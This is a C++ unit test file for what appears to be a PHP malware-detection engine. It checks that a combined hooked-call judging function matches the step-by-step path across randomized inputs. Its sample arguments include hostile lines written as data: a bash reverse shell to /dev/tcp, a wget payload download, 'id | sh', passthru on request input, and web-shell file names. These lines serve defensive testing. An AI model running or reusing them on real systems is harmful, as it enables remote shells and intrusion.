// One hooked call in one step (tavo_judge_hooked_call) judges as the steps a
// host makes one by one: the letter into the queue buffer, the rce logger
// flag cleared, the fast list checks of the function's mask, then the chain
// check or the pattern database's check. The default rules are built in both
// forms with the real tool and attached side by side; random calls of every
// hooked function, each from the same history, registry and script, are
// judged both ways and the result records and the queue texts after them
// compared. Half of the calls come after a call that left the rce logger
// flag set, which the one step must clear as the steps do.
#include <gtest/gtest.h>

#include <cstdio>
#include <cstring>
#include <map>
#include <random>
#include <sstream>
#include <string>
#include <vector>

#include "cli_support.h"
#include "tavo_storage.h"

namespace {

using tavo_test::run_tool;
using tavo_test::TempDir;
using tavo_test::write_file;

std::string describe(const tavo_recognizer_result& r, const std::string& queue) {
    std::ostringstream o;
    o << "detected " << r.detected << " kind " << r.kind << " rule " << r.rule_id << " hint " << r.action_hint
      << " recognizer " << (r.recognizer != nullptr ? r.recognizer : "(none)") << " queue \"" << queue << "\"";
    return o.str();
}

bool same(const tavo_recognizer_result& a, const tavo_recognizer_result& b) {
    return a.detected == b.detected && a.kind == b.kind && a.rule_id == b.rule_id && a.action_hint == b.action_hint &&
           a.description == b.description && (a.recognizer == nullptr) == (b.recognizer == nullptr) &&
           (a.recognizer == nullptr || std::strcmp(a.recognizer, b.recognizer) == 0);
}

// One call: the history of the request (oldest first), the function with
// its letter and list mask, its arguments.
struct hooked_call {
    std::string history;
    std::string function;
    char letter;
    unsigned mask;
    std::vector<std::string> args;
    bool flag_left_set;
};

void start_call(const hooked_call& c) {
    tavo_queue_buffer_init(0);
    for (char l : c.history) tavo_queue_buffer_add(l);
    tavo_free_func_params_new();
    for (const std::string& a : c.args) tavo_add_func_param_whole(a.data(), a.size());
    if (c.flag_left_set) tavo_set_logger_rce();
}

// The steps one by one, as a host makes them.
tavo_recognizer_result by_steps(const hooked_call& c, const void* descriptor, std::string* queue) {
    start_call(c);
    tavo_queue_buffer_add(c.letter);
    tavo_reset_logger_rce();
    if (c.mask != 0) {
        char marked = tavo_queue_buffer_string()[0];
        const char letter = marked;
        tavo_param_check(&marked, nullptr, static_cast<int>(c.mask));
        if (marked != letter) tavo_queue_buffer_uppercase_last();
    }
    char* text = const_cast<char*>(tavo_queue_buffer_string());
    const size_t length = tavo_queue_buffer_string_len();
    tavo_recognizer_result r;
    if (descriptor != nullptr) {
        tavo_pd_database_check(&r, descriptor, text, length, 0, 0, 0);
    } else {
        tavo_check_chain(0, &r, 0, c.function.c_str(), text, length, 0, 0);
    }
    *queue = tavo_queue_buffer_string();
    return r;
}

tavo_recognizer_result in_one_step(const hooked_call& c, const void* descriptor, std::string* queue) {
    start_call(c);
    tavo_recognizer_result r;
    tavo_judge_hooked_call(&r, c.letter, c.function.c_str(), descriptor != nullptr ? 0 : c.mask, descriptor, 0, 0, 0);
    *queue = tavo_queue_buffer_string();
    return r;
}

// The rule sources of a suite, and whether a function of them has the fast
// list checks.
struct sources {
    const char* name;
    std::string dir;
    bool marks;
};
void PrintTo(const sources& s, std::ostream* os) { *os << s.name; }

class HookedCall : public ::testing::TestWithParam<sources> {
protected:
    void SetUp() override {
        tavo_test::copy_dir_files(GetParam().dir, dir_.path());
        ASSERT_EQ(run_tool(dir_.path(), {"mkpd", "--partial"}).status, 0);
        ASSERT_EQ(run_tool(dir_.path(), {"mkbin"}).status, 0);
        std::rename(dir_.file(".rules.v2").c_str(), dir_.file("pd.v2").c_str());
        write_file(dir_.file(".tavo-lock"), "");
        ASSERT_EQ(tavo_set_install_root((dir_.path() + "/").c_str()), 0);
        ASSERT_EQ(tavo_make_global_copy(nullptr), 0);
        const std::string pd = dir_.file("pd.v2");
        tavo_pd_set_v2_database_paths(pd.c_str(), pd.c_str());
        ASSERT_EQ(tavo_pd_database_init(), 1);
        static std::map<std::string, const void*>* target;
        target = &descriptors_;
        tavo_pd_database_func_foreach([](const char* n, const char*, int, int, const void* d) { (*target)[n] = d; });
        ASSERT_FALSE(descriptors_.empty());
    }
    void TearDown() override {
        tavo_set_cur_php_fname(nullptr, nullptr, 1);
        tavo_free_func_params_new();
        tavo_reset_logger_rce();
        tavo_pd_database_deinit();
        tavo_pd_set_v2_database_paths("", "");
        tavo_free_global_copy();
        tavo_set_install_root(nullptr);
    }

    TempDir dir_;
    std::map<std::string, const void*> descriptors_;
};

TEST_P(HookedCall, OneStepJudgesAsTheStepsInBothForms) {
    struct hooked_function {
        std::string name;
        char letter;
        unsigned mask;
    };
    std::vector<hooked_function> functions;
    for (const auto& [name, descriptor] : descriptors_) {
        char info[3] = {};
        if (tavo_is_function_hooked(name.c_str(), info) != nullptr)
            functions.push_back({name, info[0], tavo_get_params_flags(info)});
    }
    ASSERT_FALSE(functions.empty());
    bool some_mask = false;
    for (const auto& f : functions) some_mask = some_mask || f.mask != 0;
    EXPECT_EQ(some_mask, GetParam().marks);

    const char* const scripts[] = {"/srv/www/index.php", "/srv/www/wp-content/uploads/2024/12/relay.php",
                                   "/srv/www/vendor/phpmailer/phpmailer/src/SMTP.php", "/tmp/phpA1b2C3",
                                   "/srv/www/wso.php", "/srv/www/lib/x.php(3) : eval()'d code"};
    const char* const args[] = {"system(\"id\");", "$_GET['c']", "echo 1;", "eval($x);", "smtp.example.com:25",
                                "/srv/www/wp-content/uploads/2024/12/x.php", "<?php return 42;", "w", "r", "a+",
                                "/srv/www/.htaccess", "/tmp/phpA1b2C3", "php://input", "https://pastebin.com/raw/x",
                                "http://e.example/x", "id | sh", "bash -i >& /dev/tcp/10.0.0.1/4444 0>&1",
                                "wget http://e.example/x -O /tmp/x", "/srv/www/c99.php", "passthru($_GET['c'])",
                                "phpinfo();", "http://evil.example/x", "evil.example:80", ""};
    const char letters[] = "EDISWNUMefb";
    std::mt19937 rng(34);
    int failures = 0;
    for (int n = 0; n < 2000 && failures < 5; ++n) {
        const hooked_function& f = functions[rng() % functions.size()];
        hooked_call c{"", f.name, f.letter, f.mask, {}, rng() % 2 == 0};
        for (int k = static_cast<int>(rng() % 5); k > 0; --k) c.history += letters[rng() % (sizeof letters - 1)];
        for (int k = static_cast<int>(rng() % 4); k > 0; --k) c.args.emplace_back(args[rng() % std::size(args)]);
        const char* script = scripts[rng() % std::size(scripts)];
        tavo_set_cur_php_fname(script, nullptr, 1);
        for (const void* descriptor : {static_cast<const void*>(nullptr), descriptors_[f.name]}) {
            std::string steps_queue, one_queue;
            const tavo_recognizer_result steps = by_steps(c, descriptor, &steps_queue);
            const tavo_recognizer_result one = in_one_step(c, descriptor, &one_queue);
            if (same(steps, one) && steps_queue == one_queue) continue;
            ++failures;
            std::string shown;
            for (const std::string& a : c.args) shown += " \"" + a + "\"";
            ADD_FAILURE() << (descriptor != nullptr ? "database: " : "storage: ") << f.name << " after \""
                          << c.history << "\" in " << script << (c.flag_left_set ? " (flag left set)" : "")
                          << " args" << shown << "\n  steps:    " << describe(steps, steps_queue)
                          << "\n  one step: " << describe(one, one_queue);
        }
    }
}

TEST(HookedCallEntry, NullResultChangesNothing) {
    tavo_queue_buffer_init(0);
    tavo_queue_buffer_add('e');
    tavo_judge_hooked_call(nullptr, 'E', "eval", 0, nullptr, 0, 0, 0);
    EXPECT_STREQ(tavo_queue_buffer_string(), "e|");
}

INSTANTIATE_TEST_SUITE_P(Sources, HookedCall,
                         ::testing::Values(sources{"DefaultRules", std::string(EXAMPLES_DIR) + "/../rules", false},
                                           sources{"FastListChecks", std::string(FIXTURES_DIR) + "/marked-call", true}),
                         [](const ::testing::TestParamInfo<sources>& info) { return std::string(info.param.name); });

}  // namespace
